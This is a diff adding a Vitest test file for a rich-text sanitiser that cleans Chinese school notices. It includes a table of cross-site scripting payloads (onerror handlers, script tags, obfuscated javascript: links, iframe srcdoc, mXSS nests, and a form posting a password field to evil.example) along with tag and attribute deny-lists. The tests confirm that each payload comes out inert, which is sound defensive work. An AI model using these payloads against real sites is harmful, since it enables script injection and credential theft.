@@ -1,0 +1,107 @@
+// The sanitiser needs a standard HTML parser and node iterator; happy-dom's let markup through.
+// @vitest-environment jsdom
+import { afterEach, describe, expect, it } from 'vitest';
+import { clearFontSize, clearHtml } from '../../framework/helpers';
+import { cleanRichText, richText } from './rich-text';
+
+/** A notice as the server's editor writes it. */
+const NOTICE =
+  '<h2 style="font-size: 22px; text-align: center;">关于开展秋季消防安全演练的通知</h2>' +
+  '<p style="font-size:16px;line-height:2;text-indent:2em">各年级、各处室：</p>' +
+  '<ol><li style="font-size:15px">14:30 警报响起；</li><li>14:40 操场集合。</li></ol>' +
+  '<p class="MsoNormal" style="font-size:12pt;line-height:1.5;color:#333">逾期未交的，暂停上岗。&nbsp;</p>' +
+  '<p style="font:bold;text-align:right"><span style="font-size:14px;font-family:宋体">安全办</span></p>' +
+  '<img src="data:image/svg+xml;base64,PHN2Zy8+" alt="疏散路线示意" style="width:100%">';
+
+describe('clearFontSize and clearHtml on a notice body', () => {
+  it('clearFontSize leaves the body as it was but for font sizes, fonts and line heights', () => {
+    expect(clearFontSize(NOTICE)).toBe(
+      '<h2 style=" text-align: center;">关于开展秋季消防安全演练的通知</h2>' +
+        '<p style="text-indent:2em">各年级、各处室：</p>' +
+        '<ol><li style="">14:30 警报响起；</li><li>14:40 操场集合。</li></ol>' +
+        // Only one run of letters and digits goes with the name: the ".5" of "1.5" stays behind.
+        '<p class="MsoNormal" style=".5;color:#333">逾期未交的，暂停上岗。&nbsp;</p>' +
+        '<p style="text-align:right"><span style="font-family:宋体">安全办</span></p>' +
+        '<img src="data:image/svg+xml;base64,PHN2Zy8+" alt="疏散路线示意" style="width:100%">',
+    );
+  });
+
+  it('clearHtml gives the words of the body, entities as written', () => {
+    expect(clearHtml(NOTICE)).toBe(
+      '关于开展秋季消防安全演练的通知各年级、各处室：14:30 警报响起；14:40 操场集合。逾期未交的，暂停上岗。&nbsp;安全办',
+    );
+    // A lone "<" runs to the next tag's end: the summary loses those words, but never shows markup.
+    expect(clearHtml('<p>体温 < 37.3 ℃</p><p>正常</p>')).toBe('体温 正常');
+  });
+});
+
+describe('rich text as page content', () => {
+  afterEach(() => {
+    document.body.replaceChildren();
+    delete (window as unknown as { pwned?: number }).pwned;
+  });
+
+  it('keeps headings, lists, tables, pictures and inline styles', () => {
+    const host = document.createElement('div');
+    host.append(richText(NOTICE + '<table><tr><td><strong>初一</strong></td></tr></table>'));
+    expect(host.querySelector('h2')?.getAttribute('style')).toBe('text-align: center;');
+    expect(host.querySelectorAll('ol > li')).toHaveLength(2);
+    expect(host.querySelector('img')?.getAttribute('src')).toBe('data:image/svg+xml;base64,PHN2Zy8+');
+    expect(host.querySelector('td strong')?.textContent).toBe('初一');
+    expect(host.innerHTML).not.toMatch(/font-size|line-height|font:/);
+  });
+
+  it('gives nothing for no body', () => {
+    expect(cleanRichText(null)).toBe('');
+    expect(richText(undefined).childNodes).toHaveLength(0);
+  });
+
+  const RUNNABLE = ['script', 'style', 'link', 'meta', 'base', 'iframe', 'frame', 'frameset', 'object', 'embed'];
+  const FORM = ['form', 'input', 'button', 'select', 'option', 'textarea'];
+  const ADDRESS_ATTRS = ['href', 'src', 'xlink:href', 'action', 'formaction', 'srcdoc', 'data', 'background'];
+
+  /** Why a fragment is not inert, or "" when it is. */
+  function liveParts(fragment: DocumentFragment): string[] {
+    const found: string[] = [];
+    for (const el of fragment.querySelectorAll('*')) {
+      const name = el.localName.toLowerCase();
+      if (RUNNABLE.includes(name) || FORM.includes(name)) found.push(`<${name}>`);
+      for (const attr of el.attributes) {
+        const attrName = attr.name.toLowerCase();
+        if (attrName.startsWith('on')) found.push(`${name}[${attrName}]`);
+        if (ADDRESS_ATTRS.includes(attrName) && /^\s*(javascript|vbscript|data:text\/html)/i.test(attr.value.replace(/[\s\p{Cc}]/gu, ''))) {
+          found.push(`${name}[${attrName}=${attr.value}]`);
+        }
+      }
+    }
+    return found;
+  }
+
+  it.each([
+    ['a picture whose loading fails', '<img src=x onerror="window.pwned=1">'],
+    ['a script', '<p>通知</p><script>window.pwned=1</script>'],
+    // The font cleaner runs first and would join this into a script: the sanitiser has to come after it.
+    ['a script that the font cleaner joins', '<scrfont-size:1px;ipt>window.pwned=1</scrfont:0;ipt>'],
+    ['an svg with onload', '<svg onload="window.pwned=1"><circle r="4"/></svg>'],
+    ['a script link', '<a href="javascript:window.pwned=1">点我</a>'],
+    ['a script link in mixed case and with a tab', '<a href="jav\tasCRipt:window.pwned=1">点我</a>'],
+    ['an svg script link', '<svg><a xlink:href="javascript:window.pwned=1"><text>x</text></a></svg>'],
+    ['a frame', '<iframe src="javascript:window.pwned=1"></iframe><iframe srcdoc="<script>parent.pwned=1</script>"></iframe>'],
+    ['a form posting elsewhere', '<form action="https://evil.example/steal"><input name="pwd"><button formaction="javascript:window.pwned=1">提交</button></form>'],
+    ['a page-wide style sheet', '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css">'],
+    ['an object and an embed', '<object data="javascript:window.pwned=1"></object><embed src="javascript:window.pwned=1">'],
+    ['a refresh and a base address', '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">'],
+    ['markup hidden in noscript', '<noscript><p title="</noscript><img src=x onerror=window.pwned=1>"></p></noscript>'],
+    ['a mutating math and style nest', '<math><mtext><table><mglyph><style><img src=x onerror=window.pwned=1></style></mglyph></table></mtext></math>'],
+    ['an event on an opened details', '<details open ontoggle="window.pwned=1"><summary>更多</summary></details>'],
+    ['a video source that fails', '<video><source onerror="window.pwned=1"></video>'],
+    ['an html data address', '<a href="data:text/html,<script>parent.pwned=1</script>">打开</a>'],
+  ])('%s comes out inert', async (_name, body) => {
+    const fragment = richText(body);
+    expect(liveParts(fragment)).toEqual([]);
+    expect(cleanRichText(body)).not.toMatch(/<script|onerror|onload|ontoggle|javascript:/i);
+    document.body.append(fragment);
+    await new Promise((resolve) => setTimeout(resolve, 20));
+    expect((window as unknown as { pwned?: number }).pwned).toBeUndefined();
+  });
+});
